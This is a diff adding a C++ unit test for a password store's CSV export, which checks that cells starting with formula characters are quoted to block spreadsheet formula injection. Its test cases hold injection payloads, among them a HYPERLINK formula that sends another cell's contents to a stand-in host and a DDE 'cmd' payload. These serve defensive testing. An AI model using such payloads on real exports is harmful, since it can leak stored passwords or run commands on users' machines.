@@ -10,6 +10,7 @@
 
 #include <filesystem>
 #include <fstream>
+#include <iterator>
 #include <set>
 #include <sstream>
 
@@ -179,6 +180,56 @@ TEST_P(Csv, NothingToExportGivesTheHeaderAlone) {
               "created_at,title,url,favorited,compressed,doc_size,password_mask,password_tip,url_account,url_password,"
               "doc");
     EXPECT_FALSE(store.ExportCsv(dir.File("no/such/folder/out.csv")));
+}
+
+TEST_P(Csv, TextCellsThatSpreadsheetsReadAsFormulasGetAQuote) {
+    struct Case {
+        std::string text, cell;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&J2)", "'=HYPERLINK(\"http://x.example/?\"&J2)"},
+        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"a=b", "a=b"},
+        {" =1", " =1"},
+        {"'quoted", "'quoted"},
+        {"", ""},
+    };
+    {
+        auto db = Raw();
+        CppSQLite3Statement item =
+            db->compileStatement("INSERT INTO vk_item (szUuid,nCreateTime,szTitle,szUrl,szPwdTip) VALUES (?,?,?,?,?)");
+        CppSQLite3Statement doc =
+            db->compileStatement("INSERT INTO vk_doc (szUuid,szDoc,nDocSize,szLogin,szPassword) VALUES (?,?,?,?,?)");
+        int time = 1700000000;
+        for (const Case& c : cases) {
+            const std::string uuid = NewUuid();
+            item.bind(1, uuid);
+            item.bind(2, time++);
+            for (int column = 3; column <= 5; ++column)
+                item.bind(column, ScrambleText(c.text, key()));
+            item.execDML();
+            doc.bind(1, uuid);
+            doc.bind(2, EncipherField(c.text, key(), true));
+            doc.bind(3, static_cast<int>(c.text.size()));
+            doc.bind(4, EncipherField(c.text, key(), false));
+            doc.bind(5, EncipherField(c.text, key(), false));
+            doc.execDML();
+        }
+    }
+    const std::string out = dir.File("formulas.csv");
+    ASSERT_TRUE(store.ExportCsv(out));
+    const auto records = ReadCsv(Slurp(out));
+    ASSERT_EQ(records.size(), std::size(cases) + 1);
+    for (size_t i = 0; i < std::size(cases); ++i) {
+        ASSERT_EQ(records[i + 1].size(), 11u);
+        for (const size_t column : {1, 2, 7, 8, 9, 10}) // title, url, tip, login, password, doc
+            EXPECT_EQ(records[i + 1][column], cases[i].cell) << records[0][column] << ": " << cases[i].text;
+        EXPECT_EQ(records[i + 1][0], std::to_string(1700000000 + i)) << "numbers are no text cells";
+    }
 }
 
 TEST_P(Csv, TheFileIsMadeWhereNothingCanBePlantedAndOnlyItsOwnerReadsIt) {
